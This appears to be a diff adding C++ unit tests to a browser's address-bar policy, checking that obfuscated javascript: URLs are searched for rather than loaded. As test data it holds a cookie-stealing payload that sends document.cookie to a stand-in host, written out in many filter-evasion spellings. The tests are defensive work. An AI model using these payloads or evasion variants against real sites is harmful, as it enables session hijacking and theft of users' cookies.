@@ -1,3 +1,5 @@
+#include "base/UnicodeText.h"
+#include "base/WebScheme.h"
 #include "engine/policy/HxSearchPlan.h"
 
 #include <gtest/gtest.h>
@@ -84,4 +86,70 @@ TEST(AddressFieldRulesTest, BangsAndSearchesUseTheGivenServiceHosts)
     auto search = decide("x y", AnonymousSearchProvider::brave, "", hosts);
     ASSERT_TRUE(search.url);
     EXPECT_EQ(search.url->absoluteString(), "https://127.0.0.1:4444/search?q=x%20y");
+}
+
+// Every spelling of a "javascript:" address that a web engine would run is text to search for,
+// never an address to load, whatever provider is chosen.
+TEST(AddressFieldRulesTest, AJavascriptAddressIsSearchedForNeverLoaded)
+{
+    const std::string steal = "fetch(\"http://127.0.0.1:8080/x?c=\"+document.cookie)";
+    const std::string forms[] = {
+        "javascript:" + steal,
+        "JAVASCRIPT:" + steal,
+        "JavaScript:" + steal,
+        "   javascript:" + steal,
+        " \t\njavascript:" + steal,
+        "javascript://%0A" + steal,
+        "javascript:fetch(%22http://127.0.0.1:8080/x?c=%22+document.cookie)",
+        "javascript%3A" + steal,
+        "%6Aavascript:" + steal,
+        "%4A%41%56%41%53%43%52%49%50%54%3A" + steal,
+        "javascript%253A" + steal,
+        "java\tscript:" + steal,
+        "java\nscript:" + steal,
+        "java\r\nscript:" + steal,
+        "javascript\t:" + steal,
+        std::string("\x01javascript:") + steal,
+        "javascript:alert(1)",
+        "javascript:void(location='https://example.org/')",
+    };
+    for (const auto& form : forms) {
+        SCOPED_TRACE(::testing::PrintToString(form));
+        EXPECT_TRUE(isScriptAddress(form));
+        for (auto provider : {AnonymousSearchProvider::hxAnon, AnonymousSearchProvider::brave}) {
+            auto decision = decide(form, provider, "https://searx.be/search");
+            if (provider == AnonymousSearchProvider::hxAnon) {
+                ASSERT_EQ(decision.kind, Kind::inAppSearch);
+                EXPECT_EQ(decision.query, UnicodeText::trimmed(form));
+            } else {
+                // The provider's results page for the text, never the text itself.
+                ASSERT_EQ(decision.kind, Kind::load);
+                EXPECT_TRUE(decision.url->absoluteString().starts_with("https://search.brave.com/search?q="))
+                    << decision.url->absoluteString();
+            }
+        }
+    }
+}
+
+TEST(AddressFieldRulesTest, OnlyTheJavascriptSchemeCountsAsAScriptAddress)
+{
+    const char* others[] = {
+        "https://example.org/javascript:alert(1)",
+        "https://example.org/?next=javascript:alert(1)",
+        "javascripts:alert(1)",
+        "java script:alert(1)",
+        "xjavascript:alert(1)",
+        "javascript",
+        "javascript alert",
+        "vbscript:msgbox(1)",
+        "data:text/html,<script>alert(1)</script>",
+        "",
+    };
+    for (const char* other : others) {
+        SCOPED_TRACE(other);
+        EXPECT_FALSE(isScriptAddress(other));
+    }
+    auto https = decide("https://example.org/?next=javascript:alert(1)", AnonymousSearchProvider::hxAnon, "");
+    ASSERT_EQ(https.kind, Kind::load);
+    EXPECT_EQ(https.url->absoluteString(), "https://example.org/?next=javascript:alert(1)");
 }
